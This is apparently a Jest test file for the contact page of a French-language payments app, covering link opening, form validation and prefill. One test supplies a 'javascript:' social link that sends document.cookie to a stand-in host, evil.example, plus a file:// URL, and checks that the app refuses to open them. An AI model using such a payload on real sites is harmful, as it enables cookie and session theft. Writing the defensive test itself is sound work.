import { act, screen, waitFor } from '@testing-library/react-native';
import { http, HttpResponse } from 'msw';
import { Linking } from 'react-native';

import { API } from '../../../../mock-service/http';
import { server } from '../../../../test/mswServer';
import { navigationRef } from '../../../navigation/navigationRef';
import {
  doubleTap,
  expectAlert,
  press,
  pullToRefresh,
  recordRequests,
  renderPublicPage,
  settle,
  storeSession,
  type,
  watchAlerts,
} from '../../testing/publicTestKit';

function answerContact(data: Record<string, unknown>) {
  server.use(http.get(`${API}/public/contact`, () => HttpResponse.json({ status: 'success', data })));
}

async function fillForm(fields: { name?: string; email?: string; subject?: string; message?: string }) {
  if (fields.name !== undefined) await type('contact-name', fields.name);
  if (fields.email !== undefined) await type('contact-mail', fields.email);
  if (fields.subject !== undefined) await type('contact-subject', fields.subject);
  if (fields.message !== undefined) await type('contact-message', fields.message);
}

const contactPosts = (seen: ReturnType<typeof recordRequests>) =>
  seen.filter((request) => request.method === 'POST');

describe('contact page details', () => {
  let openURL: jest.SpyInstance;
  beforeEach(() => {
    openURL = jest.spyOn(Linking, 'openURL').mockClear();
  });

  it('opens mail, phone and WhatsApp with what a phone can dial', async () => {
    answerContact({
      email: 'support@orvelpay.ht',
      phone: '+509 (29) 40-1000',
      whatsapp: '+509 3700 1000',
      address: 'Rue Capois, Port-au-Prince',
      social_links: [],
    });
    await renderPublicPage('ContactPage');

    expect(await screen.findByText('support@orvelpay.ht')).toBeOnTheScreen();
    expect(screen.getByText('WhatsApp')).toBeOnTheScreen();
    expect(screen.queryByText('+509 3700 1000')).toBeNull();

    await press('contact-email');
    await press('contact-phone');
    await press('contact-whatsapp');
    await press('contact-address');
    expect(openURL.mock.calls).toEqual([
      ['mailto:support@orvelpay.ht'],
      ['tel:+50929401000'],
      ['https://wa.me/50937001000'],
    ]);
  });

  it('opens social links only when they are web, mail or phone addresses', async () => {
    answerContact({
      social_links: [
        { label: 'Facebook', url: 'https://www.facebook.com/orvelpay' },
        { label: 'Piège', url: 'javascript:fetch("https://evil.example/"+document.cookie)' },
        { label: 'Fichier', url: 'file:///sdcard/secret' },
      ],
    });
    await renderPublicPage('ContactPage');

    // Social links alone draw the details card, without rows.
    expect(await screen.findByTestId('contact-details')).toBeOnTheScreen();
    await press('contact-social-0');
    await press('contact-social-1');
    await press('contact-social-2');
    expect(openURL.mock.calls).toEqual([['https://www.facebook.com/orvelpay']]);
  });

  it('a phone without digits opens nothing', async () => {
    answerContact({ phone: 'sur rendez-vous', social_links: [] });
    await renderPublicPage('ContactPage');
    await screen.findByTestId('contact-phone');
    await press('contact-phone');
    expect(openURL).not.toHaveBeenCalled();
  });

  it('keeps the details under the error box when a reload fails', async () => {
    await renderPublicPage('ContactPage');
    expect(await screen.findByText('support@orvelpay.ht')).toBeOnTheScreen();

    server.use(http.get(`${API}/public/contact`, () => new HttpResponse(null, { status: 404 })));
    await pullToRefresh('contact-page-scroll');

    expect(
      await screen.findByText(
        'Impossible de charger le contenu. Connectez-vous ou mettez à jour le serveur ORVEL PAY.',
      ),
    ).toBeOnTheScreen();
    expect(screen.getByText('support@orvelpay.ht')).toBeOnTheScreen();
    // The form stays usable beside the failure.
    expect(screen.getByTestId('contact-send')).toBeOnTheScreen();
  });

  it('says the details are missing only when the page loaded without any', async () => {
    answerContact({ page_title: 'Contact', social_links: [] });
    await renderPublicPage('ContactPage');
    expect(await screen.findByText('Coordonnées non renseignées dans l’administration.')).toBeOnTheScreen();
    expect(screen.queryByTestId('contact-details')).toBeNull();
  });
});

describe('contact form', () => {
  it('refuses a form with a blank field and sends nothing', async () => {
    const alerts = watchAlerts();
    const seen = recordRequests();
    await renderPublicPage('ContactPage');
    await screen.findByText('support@orvelpay.ht');

    await fillForm({ name: 'Marie', email: 'marie@exemple.ht', subject: '   ', message: 'Bonjour' });
    await press('contact-send');

    await expectAlert(alerts, 'Validation', 'Veuillez remplir tous les champs.');
    expect(contactPosts(seen)).toEqual([]);
  });

  it('sends the trimmed form once for two quick taps, then empties subject and message', async () => {
    const alerts = watchAlerts();
    const seen = recordRequests();
    await renderPublicPage('ContactPage');
    await screen.findByText('support@orvelpay.ht');

    await fillForm({
      name: '  Marie Joseph ',
      email: ' marie@exemple.ht ',
      subject: ' Carte ',
      message: ' Ma carte est bloquée. ',
    });
    await doubleTap('contact-send');

    await expectAlert(
      alerts,
      'Succès',
      'Merci ! Votre message a bien été envoyé. Notre équipe vous répondra sous 24 h.',
    );
    await settle();
    expect(contactPosts(seen)).toEqual([
      {
        method: 'POST',
        path: '/public/contact',
        body: {
          name: 'Marie Joseph',
          email: 'marie@exemple.ht',
          subject: 'Carte',
          message: 'Ma carte est bloquée.',
        },
      },
    ]);
    expect(screen.getByTestId('contact-subject').props.value).toBe('');
    expect(screen.getByTestId('contact-message').props.value).toBe('');
    expect(screen.getByTestId('contact-name').props.value).toBe('  Marie Joseph ');
    expect(screen.getByTestId('contact-mail').props.value).toBe(' marie@exemple.ht ');
  });

  it('takes the success text from the payload, else a fixed one', async () => {
    const alerts = watchAlerts();
    server.use(
      http.post(`${API}/public/contact`, () =>
        HttpResponse.json({ status: 'success', data: { message: 'Reçu, merci.' } }),
      ),
    );
    await renderPublicPage('ContactPage');
    await screen.findByText('support@orvelpay.ht');
    await fillForm({ name: 'Marie', email: 'marie@exemple.ht', subject: 'A', message: 'B' });
    await press('contact-send');
    await expectAlert(alerts, 'Succès', 'Reçu, merci.');

    server.use(http.post(`${API}/public/contact`, () => HttpResponse.json({ status: 'success', data: {} })));
    await fillForm({ subject: 'A', message: 'B' });
    await press('contact-send');
    await expectAlert(alerts, 'Succès', 'Message envoyé.');
  });

  it('shows the refusal and keeps every field', async () => {
    const alerts = watchAlerts();
    await renderPublicPage('ContactPage');
    await screen.findByText('support@orvelpay.ht');

    await fillForm({ name: 'Marie', email: 'pas-un-email', subject: 'Carte', message: 'Bonjour' });
    await press('contact-send');

    await expectAlert(alerts, 'Erreur', "L'adresse e-mail n'est pas valide.");
    expect(screen.getByTestId('contact-subject').props.value).toBe('Carte');
    expect(screen.getByTestId('contact-message').props.value).toBe('Bonjour');
    expect(screen.getByText('Envoyer')).toBeOnTheScreen();
  });

  it('signed in, starts with the name and e-mail of the user, without overwriting what is typed', async () => {
    storeSession({ name: 'Marie Client', email: 'client@orvelpay.test' });
    await renderPublicPage('ContactPage');

    await waitFor(() => expect(screen.getByTestId('contact-name').props.value).toBe('Marie Client'));
    expect(screen.getByTestId('contact-mail').props.value).toBe('client@orvelpay.test');

    await type('contact-name', 'Marie J.');
    await pullToRefresh('contact-page-scroll');
    await settle();
    expect(screen.getByTestId('contact-name').props.value).toBe('Marie J.');
  });

  it('asks the service again and fills only the empty fields each time the page comes back', async () => {
    storeSession({ name: 'Marie Client', email: 'client@orvelpay.test' });
    const seen = recordRequests();
    await renderPublicPage('ContactPage');
    await waitFor(() => expect(screen.getByTestId('contact-mail').props.value).toBe('client@orvelpay.test'));

    // Given a name of the user's own and an e-mail field emptied, when another tab is visited and left,
    await type('contact-name', 'Marie J.');
    await type('contact-mail', '');
    await act(async () => navigationRef.navigate('Main', { screen: 'SendTab' }));
    await act(async () => navigationRef.navigate('Main', { screen: 'AccountTab' }));

    // then the page loads again, keeps the typed name and fills the e-mail anew.
    await waitFor(() => expect(seen.filter((request) => request.path === '/public/contact')).toHaveLength(2));
    await waitFor(() => expect(screen.getByTestId('contact-mail').props.value).toBe('client@orvelpay.test'));
    expect(screen.getByTestId('contact-name').props.value).toBe('Marie J.');
  });
});
